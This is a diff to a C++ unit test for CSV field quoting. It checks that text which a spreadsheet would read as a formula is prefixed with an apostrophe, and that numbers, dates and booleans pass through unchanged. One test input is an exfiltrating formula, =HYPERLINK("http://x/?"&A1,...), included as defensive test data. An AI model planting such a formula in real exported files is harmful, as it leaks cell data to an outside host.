@@ -2,7 +2,9 @@
 
 #include <gtest/gtest.h>
 
+#include <array>
 #include <string>
+#include <string_view>
 #include <vector>
 
 #include "report_fixture.hpp"
@@ -23,13 +25,49 @@ MonthReport two_days() {
   return report;
 }
 
-TEST(Tables, FieldsAreQuotedAsRfc4180Says) {
-  EXPECT_EQ(csv_field("ISS Nord"), "ISS Nord");
-  EXPECT_EQ(csv_field("Nord, jardin"), "\"Nord, jardin\"");
-  EXPECT_EQ(csv_field("le \"haut\""), "\"le \"\"haut\"\"\"");
-  EXPECT_EQ(csv_field("a\r\nb"), "\"a\r\nb\"");
-  EXPECT_EQ(csv_field("a\nb"), "\"a\nb\"");
-  EXPECT_EQ(csv_field(""), "");
+TEST(Tables, FieldsAreQuotedAsRfc4180SaysAndTextIsKeptFromFormulas) {
+  struct Case {
+    std::string_view text;
+    CellType type;
+    std::string_view field;
+  };
+  constexpr CellType kText = CellType::Text;
+  const Case cases[] = {
+      {"ISS Nord", kText, "ISS Nord"},
+      {"Nord, jardin", kText, "\"Nord, jardin\""},
+      {"le \"haut\"", kText, "\"le \"\"haut\"\"\""},
+      {"a\r\nb", kText, "\"a\r\nb\""},
+      {"a\nb", kText, "\"a\nb\""},
+      {"", kText, ""},
+      // A text a spreadsheet would take for a formula, or pass over to one, is made text.
+      {R"f(=HYPERLINK("http://x/?"&A1,"x"))f", kText,
+       R"f("'=HYPERLINK(""http://x/?""&A1,""x"")")f"},
+      {"=1+1", kText, "'=1+1"},
+      {"+1001", kText, "'+1001"},
+      {"-1001", kText, "'-1001"},
+      {"@SUM(A1)", kText, "'@SUM(A1)"},
+      {"\t=1+1", kText, "'\t=1+1"},
+      {"\r=1+1", kText, "\"'\r=1+1\""},
+      {"A=1", kText, "A=1"},
+      {"'=1", kText, "'=1"},
+      // A number, a date, a time or a boolean is written as it is.
+      {"-3.5", CellType::Number, "-3.5"},
+      {"+1", CellType::Number, "+1"},
+      {"-1e+25", CellType::Number, "-1e+25"},
+      {"2024-02-01", CellType::Date, "2024-02-01"},
+      {"06:10", CellType::Time, "06:10"},
+      {"true", CellType::Boolean, "true"},
+  };
+  for (const auto& [text, type, field] : cases) EXPECT_EQ(csv_field(text, type), field) << text;
+}
+
+// A row takes each field's type from its column; so does the header, all of whose names are text.
+TEST(Tables, ARowGuardsTheTextColumnsAlone) {
+  constexpr std::array columns = {TableColumn{"-name", CellType::Text},
+                                  TableColumn{"value", CellType::Number}};
+  EXPECT_EQ(csv_header(columns), "'-name,value");
+  const std::array<std::string_view, 2> cells = {"-1001", "-1001"};
+  EXPECT_EQ(csv_row(cells, columns), "'-1001,-1001");
 }
 
 // The readings checked are listed in the qc table; a month read without the checks has the
